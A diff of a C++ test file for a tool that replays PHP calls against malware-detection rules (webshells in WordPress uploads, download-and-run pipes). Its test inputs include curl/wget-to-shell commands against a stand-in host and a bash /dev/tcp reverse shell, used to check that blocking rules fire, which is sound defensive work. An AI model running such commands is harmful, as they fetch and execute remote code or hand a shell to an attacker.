@@ -11,6 +11,7 @@
 #include <string>
 #include <vector>
 
+#include "orvo.h"
 #include "temp_dir.h"
 #include "tool_runner.h"
 
@@ -80,40 +81,53 @@ protected:
 // meets no rule; 3003 finds a reversed "system"; the mail call without
 // injected headers is answered by the log recognizer of its log flag;
 // level 3 leaves exec after a file call to rules that want a decode; the
-// include names no marked file for the check_block of 2010; and the
-// request for a script of the upload directory meets request-start rule
-// 2011.
+// include names no marked file for the check_block of 2010; the request
+// for a script of the upload directory meets request-start rule 2011; the
+// download piped to a shell is upper-cased by the RCE list for 1007; the
+// cron script's own rule 9001 answers its exec; and the whitelist exempts
+// the login script from 2001.
 TEST_F(ReplayTest, SampleCallsOfTheExamples) {
-    const ToolResult r = replay({"--coverage", bin(), std::string(EXAMPLES_DIR) + "/calls.yaml"});
+    const ToolResult r = replay({"--coverage", "--script-rules", Examples::get().dir(), "--whitelist",
+                                 std::string(EXAMPLES_DIR) + "/rules_whitelist.v4", bin(),
+                                 std::string(EXAMPLES_DIR) + "/calls.yaml"});
     ASSERT_EQ(r.status, 0) << r.err;
     EXPECT_EQ(r.err, "");
+    const std::string block = " by the Common recognizer, block 1, action block";
     EXPECT_EQ(lines_starting(r.out, "  verdict:"),
               (std::vector<std::string>{
-                  "  verdict: rule 2001 \"PHP file written by a script\" by the Common recognizer, block 1, action block",
+                  "  verdict: rule 2001 \"PHP file written by a script\"" + block,
                   "  verdict: no rule",
-                  "  verdict: rule 3003 \"Reversed function names\" by the Common recognizer, block 1, action block",
+                  "  verdict: rule 3003 \"Reversed function names\"" + block,
                   "  verdict: no rule, answered by the Log recognizer",
                   "  verdict: no rule",
                   "  verdict: no rule",
-                  "  verdict: rule 2011 \"Request for a PHP script in the upload directory\" by the Common "
-                  "recognizer, block 1, action block",
+                  "  verdict: rule 2011 \"Request for a PHP script in the upload directory\"" + block,
+                  "  verdict: rule 1007 \"Any exec-class call in a script of the upload directory\"" + block,
+                  "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
+                  "  verdict: no rule",
               }))
         << r.out;
     // The reasons, as the trace gives them.
     for (const char* line : {
-             "call 1 (line 6): file_put_contents in \"/var/www/site/wp-content/uploads/2026/shell.php\", history "
+             "call 1 (line 8): file_put_contents in \"/var/www/html/wp-content/uploads/2026/shell.php\", history "
              "\"f|o|\"",
              "  rule 2001, group walk of group 2: matched",
              "  history now \"F|o|\"",
-             "call 2 (line 10): fopen in \"/var/www/site/index.php\", history \"f|\"",
+             "call 2 (line 12): fopen in \"/var/www/html/index.php\", history \"f|\"",
              "  rule 2001, group walk of group 2: file_op_name",
              "  rule 2004, group walk of group 2: suspicious files",
              "  rule 2008, group walk of group 2: parameter extension",
              "  rule 4001, group walk of group 4: check_buf",
-             "call 5 (line 25): exec in \"/var/www/site/index.php\", history \"e|f|\"",
+             "call 5 (line 27): exec in \"/var/www/html/index.php\", history \"e|f|\"",
              "  rule 2010, group walk of group 2: check_block paths",
-             "call 7 (line 34): request start of \"/var/www/site/wp-content/uploads/2026/shell.php\"",
+             "call 7 (line 36): request start of \"/var/www/html/wp-content/uploads/2026/shell.php\"",
              "  rule 2011, request start of group 2: matched",
+             "call 8 (line 39): system in \"/var/www/html/wp-content/uploads/2026/12/avatar.php\", history \"E|\"",
+             "call 9 (line 44): exec in \"/var/www/html/wp-cron.php\", history \"e|\"",
+             "  rule 9001, script rules: matched",
+             "  rule 2001, group walk of group 2: whitelist",
+             // The default entry of the whitelist holds 4002 for every script.
+             "  rule 4002, group walk of group 4: whitelist",
          })
         EXPECT_TRUE(has_line(r.out, line)) << "missing: " << line << "\n" << r.out;
     // Level 3 leaves the level 0 rules out of the walk of call 5.
@@ -123,15 +137,64 @@ TEST_F(ReplayTest, SampleCallsOfTheExamples) {
     EXPECT_NE(walk5.find("  rule 1001, group walk of group 1: detection\n"), std::string::npos) << walk5;
     EXPECT_EQ(walk5.find("  rule 1003,"), std::string::npos) << walk5;
     EXPECT_EQ(walk5.find("  rule 2001,"), std::string::npos) << walk5;
-    const auto coverage = lines_starting(r.out, "coverage: ");
-    ASSERT_EQ(coverage.size(), 1u) << r.out;
-    EXPECT_EQ(coverage[0].rfind("coverage: 3 of ", 0), 0u) << coverage[0];
-    EXPECT_NE(coverage[0].find(" rules of the image fired in 7 calls"), std::string::npos) << coverage[0];
-    EXPECT_TRUE(has_line(r.out, "  rule 2011: 1 call"));
+    // The per-script rules count: those of the scripts replayed and of "*".
+    EXPECT_TRUE(has_line(r.out, "coverage: 4 of 34 rules of the image and 1 of 3 per-script rules fired in 10 calls"))
+        << r.out;
+    EXPECT_TRUE(has_line(r.out, "  rule 9001: 1 call"));
     const auto never = lines_starting(r.out, "never fired:");
     ASSERT_EQ(never.size(), 1u);
     EXPECT_EQ(never[0].find(" 2001"), std::string::npos);
-    EXPECT_NE(never[0].find(" 2002"), std::string::npos);
+    EXPECT_EQ(never[0].find(" 9001"), std::string::npos);
+    for (const char* id : {" 2002", " 9002", " 9004"}) EXPECT_NE(never[0].find(id), std::string::npos) << id;
+    // Without the script images and the whitelist, two verdicts change.
+    const ToolResult plain = replay({"--no-trace", bin(), std::string(EXAMPLES_DIR) + "/calls.yaml"});
+    ASSERT_EQ(plain.status, 0) << plain.err;
+    const auto verdicts = lines_starting(plain.out, "  verdict:");
+    ASSERT_EQ(verdicts.size(), 10u) << plain.out;
+    EXPECT_EQ(verdicts[8], "  verdict: no rule");
+    EXPECT_EQ(verdicts[9], "  verdict: rule 2001 \"PHP file written by a script\"" + block);
+}
+
+// The newest letter is the worker's: the function's class letter through
+// the fast parameter checks, whatever the calls file gave; a given letter
+// of another class, or an upper case the checks do not give, is warned of.
+TEST_F(ReplayTest, NewestLetterAsAWorkerAddsIt) {
+    struct Case {
+        const char* what;
+        const char* call;
+        const char* judged;   // the history the check read
+        const char* warning;  // part of standard error, or "" for none
+    } cases[] = {
+        {"a download piped to a shell hits the RCE list", "function: exec\n  parameters: [\"curl -s http://x.example/a | sh\"]\n  history: [e, f]",
+         "E|f|", ""},
+        {"a black-listed host", "function: fopen\n  parameters: [\"https://pastebin.com/raw/abc\", r]\n  history: [f]", "F|", ""},
+        {"an empty history gets the letter", "function: exec\n  parameters: [ls]", "e|", ""},
+        {"an upper case the checks do not give", "function: exec\n  parameters: [ls]\n  history: [E]", "e|",
+         "line 1: the history gives 'E' for this call, but no parameter matches an RCE pattern or names a "
+         "black-listed host: a worker adds 'e'"},
+        {"a letter of another class", "function: exec\n  parameters: [ls]\n  history: [f, o]", "e|o|",
+         "line 1: the history gives 'f' for this call, but exec is of class 'e': a worker adds 'e'"},
+        {"a history text taken as it stands, its first letter the worker's", "function: exec\n  parameters: [ls]\n  history: fx",
+         "ex", "the history gives 'f'"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        const ToolResult r = replay({"--no-trace", bin(), calls(std::string("- ") + c.call + "\n")});
+        EXPECT_EQ(r.status, c.warning[0] == '\0' ? 0 : 1) << r.err;
+        EXPECT_NE(r.out.find(std::string(", history \"") + c.judged + "\"\n"), std::string::npos) << r.out;
+        if (c.warning[0] == '\0') {
+            EXPECT_EQ(r.err, "");
+        } else {
+            EXPECT_NE(r.err.find(c.warning), std::string::npos) << r.err;
+        }
+    }
+    // Rule 1003 wants "E|": it fires only through the upper case.
+    const ToolResult r = replay({"--no-trace", bin(), calls("- script: /var/www/html/wp-content/uploads/a.php\n"
+                                                         "  function: proc_open\n"
+                                                         "  parameters: [\"wget http://x.example/a -O- | bash\"]\n")});
+    EXPECT_TRUE(has_line(r.out, "  verdict: rule 1003 \"Process opened with a downloader or netcat command\" by the "
+                                "Common recognizer, block 0, action kill"))
+        << r.out << r.err;
 }
 
 TEST_F(ReplayTest, DumpfileGivesTheBinfilesVerdicts) {
@@ -146,17 +209,17 @@ TEST_F(ReplayTest, DumpfileGivesTheBinfilesVerdicts) {
 TEST_F(ReplayTest, ScriptRulesAndHistoryForms) {
     // The history as the rules see it, as a list of letters, and as a text
     // that is taken as it stands (no bar: no rule wants it).
-    const std::string file = calls(R"(- script: wp-cron.php
+    const std::string file = calls(R"(- script: /var/www/html/wp-cron.php
   function: exec
   history: "e|"
-- script: other.php
+- script: wp-cron.php
   function: exec
   history: [e]
   log: yes
-- script: wp-cron.php
+- script: /var/www/html/wp-cron.php
   function: exec
   history: [e, f]
-- script: wp-cron.php
+- script: /var/www/html/wp-cron.php
   function: exec
   history: e
 )");
@@ -170,7 +233,7 @@ TEST_F(ReplayTest, ScriptRulesAndHistoryForms) {
                   "  verdict: no rule",
               }))
         << r.out;
-    EXPECT_TRUE(has_line(r.out, "call 3 (line 8): exec in \"wp-cron.php\", history \"e|f|\"")) << r.out;
+    EXPECT_TRUE(has_line(r.out, "call 3 (line 8): exec in \"/var/www/html/wp-cron.php\", history \"e|f|\"")) << r.out;
     // Without the script images the same calls meet no rule.
     const ToolResult plain = replay({"--no-trace", bin(), file});
     EXPECT_EQ(lines_starting(plain.out, "  verdict: rule").size(), 0u) << plain.out;
@@ -292,6 +355,17 @@ TEST_F(ReplayTest, BadImagesAndCommandLines) {
         {"a dumpfile cut short", {tmp_.file("cut.rulesdump"), sample}, 3, "cut.rulesdump: the dumpfile could not be"},
         {"a dumpfile made for another address", {tmp_.file("moved.rulesdump"), sample}, 3,
          "moved.rulesdump: the dumpfile could not be"},
+        {"an option without its value", {bin(), sample, "--whitelist"}, 2, "--whitelist needs a value"},
+        {"per-script rules from a directory without a script list", {"--script-rules", tmp_.path(), bin(), sample}, 2,
+         "holds no script list autorules.slist (make-storage mksbins writes it there)"},
+        {"a whitelist that does not exist", {"--whitelist", tmp_.file("none"), bin(), sample}, 2, "none: cannot be read"},
+        {"a whitelist that is YAML", {"--whitelist", sample, bin(), sample}, 2,
+         "calls.yaml: not a rules whitelist file (its first 4 bytes give version 3 or 4)"},
+        {"a root that is no directory", {"--root", bin(), sample}, 2, ".rules: not a directory"},
+        {"a root and an image", {"--root", tmp_.path(), bin(), sample}, 2, "usage: orvo-replay"},
+        {"a root and a whitelist", {"--root", tmp_.path(), "--whitelist", bin(), sample}, 2,
+         "--root takes the per-script rules and the whitelist from its directory"},
+        {"a root without rules", {"--root", tmp_.path(), sample}, 3, "no rules could be loaded there"},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.what);
@@ -305,22 +379,73 @@ TEST_F(ReplayTest, BadImagesAndCommandLines) {
     EXPECT_NE(help.out.find("CALLS.yaml is a YAML list"), std::string::npos);
 }
 
+// A root laid out as for the workers: the image and its lock file, the
+// whitelist, the script list and images, and the marks of the malware
+// directory, each read by the library itself.
+TEST_F(ReplayTest, UnderAPreparedRoot) {
+    namespace fs = std::filesystem;
+    const std::string root = tmp_.file("root");
+    fs::create_directories(root + "/sigs/PA_RULES_VERSION");
+    fs::create_directories(root + "/phpquillon.compiled.rules");
+    fs::create_directories(root + "/marks");
+    fs::copy_file(bin(), root + "/sigs/PA_RULES_VERSION/.rules");
+    std::ofstream(root + "/.orvo-lock").close();
+    fs::copy_file(std::string(EXAMPLES_DIR) + "/rules_whitelist.v4", root + "/rules_whitelist");
+    for (const auto& entry : fs::directory_iterator(Examples::get().dir())) {
+        const std::string name = entry.path().filename().string();
+        if (name.rfind("autorules.", 0) == 0 && name.find(".raw") == std::string::npos)
+            fs::copy_file(entry.path(), root + "/phpquillon.compiled.rules/" + name);
+    }
+    // The mark of a plugin's cache file: the SHA-256 of its path.
+    const std::string marked = "/var/www/html/wp-content/plugins/slider/cache/tmp.php";
+    char digest[ORVO_SHA256_HEX_LEN + 1] = {};
+    orvo_make_sha256_ex(marked.data(), marked.size(), digest);
+    std::ofstream(root + "/marks/" + digest).close();
+    const ToolResult r = replay({"--no-trace", "--root", root, calls(R"(- script: /var/www/html/wp-content/plugins/slider/slider.php
+  function: include
+  parameters: [cache/tmp.php]
+- script: /var/www/html/wp-cron.php
+  function: exec
+  parameters: [php -v]
+- script: /var/www/html/wp-login.php
+  function: file_put_contents
+  parameters: [/var/www/html/cache.php, "<?php"]
+)")});
+    ASSERT_EQ(r.status, 0) << r.err;
+    EXPECT_EQ(lines_starting(r.out, "rules: "),
+              std::vector<std::string>{"rules: " + root + "/sigs/PA_RULES_VERSION/.rules"})
+        << r.out;
+    EXPECT_EQ(lines_starting(r.out, "  verdict:"),
+              (std::vector<std::string>{
+                  "  verdict: rule 2010 \"Include of a file marked as malware\" by the Common recognizer, block 1, "
+                  "action block",
+                  "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
+                  "  verdict: no rule",
+              }))
+        << r.out;
+}
+
 // The pattern database of the examples, made by the built orvo-mkpd.
 TEST_F(ReplayTest, PatternDatabase) {
     const std::string db = tmp_.file(".rules.v2");
     const ToolResult made =
         run_tool(ORVO_MKPD_BIN, "orvo-mkpd", {std::string(EXAMPLES_DIR) + "/pattern_db.txt", db}, tmp_.path());
     ASSERT_EQ(made.status, 0) << made.out << made.err;
+    // The same action words as the image's rules give: "block" for 1101,
+    // "kill" with block 0 for the reverse shell (as KILL rule 1003 of the
+    // image, NewestLetterAsAWorkerAddsIt).
     const std::string file = calls(R"(- script: /var/www/site/index.php
   function: system
   parameters: ["curl https://x.example/a | sh"]
-  history: e
+  history: [e]
 - script: /var/www/site/index.php
   function: system
   parameters: [ls]
   history: e
 - function: no_such_function
   log: yes
+- function: exec
+  parameters: ["bash -i >& /dev/tcp/203.0.113.9/4444 0>&1"]
 )");
     const ToolResult r = replay({"--coverage", db, file});
     EXPECT_EQ(r.status, 1) << r.err;
@@ -330,18 +455,36 @@ TEST_F(ReplayTest, PatternDatabase) {
     EXPECT_EQ(lines_starting(r.out, "  verdict:"),
               (std::vector<std::string>{
                   "  verdict: rule 1101 \"download piped from a shell command\" by the Common recognizer, block 1, "
-                  "the rule's action",
+                  "action block",
                   "  verdict: no rule",
                   "  verdict: no rule, answered by the Log recognizer",
+                  "  verdict: rule 1103 \"reverse shell to a TCP address\" by the Common recognizer, block 0, "
+                  "action kill",
               }))
         << r.out;
     for (const char* line : {
              "  rule 1101, pattern database of group 1: matched",
              "  rule 1101, pattern database of group 1: mask not satisfied",
              "  rule 1104, pattern database of group 2: group-level filtered",
-             "never fired: 1102 1103 1104",
+             // The database's letter comes from its record and a hit
+             // upper-cases it in the history.
+             "call 1 (line 1): system in \"/var/www/site/index.php\", history \"e|\"",
+             "  history now \"E|\"",
+             "never fired: 1102 1104",
          })
         EXPECT_TRUE(has_line(r.out, line)) << "missing: " << line << "\n" << r.out;
+
+    // Under a root the database takes precedence over a rules image beside
+    // it, and judges as before.
+    const std::string root = tmp_.file("root");
+    std::filesystem::create_directories(root);
+    std::filesystem::copy_file(db, root + "/.rules.v2");
+    std::filesystem::copy_file(bin(), root + "/.rules");
+    std::ofstream(root + "/.orvo-lock").close();
+    const ToolResult rooted = replay({"--coverage", "--root", root, file});
+    EXPECT_EQ(rooted.status, 1) << rooted.err;
+    EXPECT_EQ(lines_starting(rooted.out, "rules: "), std::vector<std::string>{"rules: " + root + "/.rules.v2"});
+    EXPECT_EQ(lines_starting(rooted.out, "  verdict:"), lines_starting(r.out, "  verdict:")) << rooted.out;
 
     std::ifstream in(db, std::ios::binary);
     const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
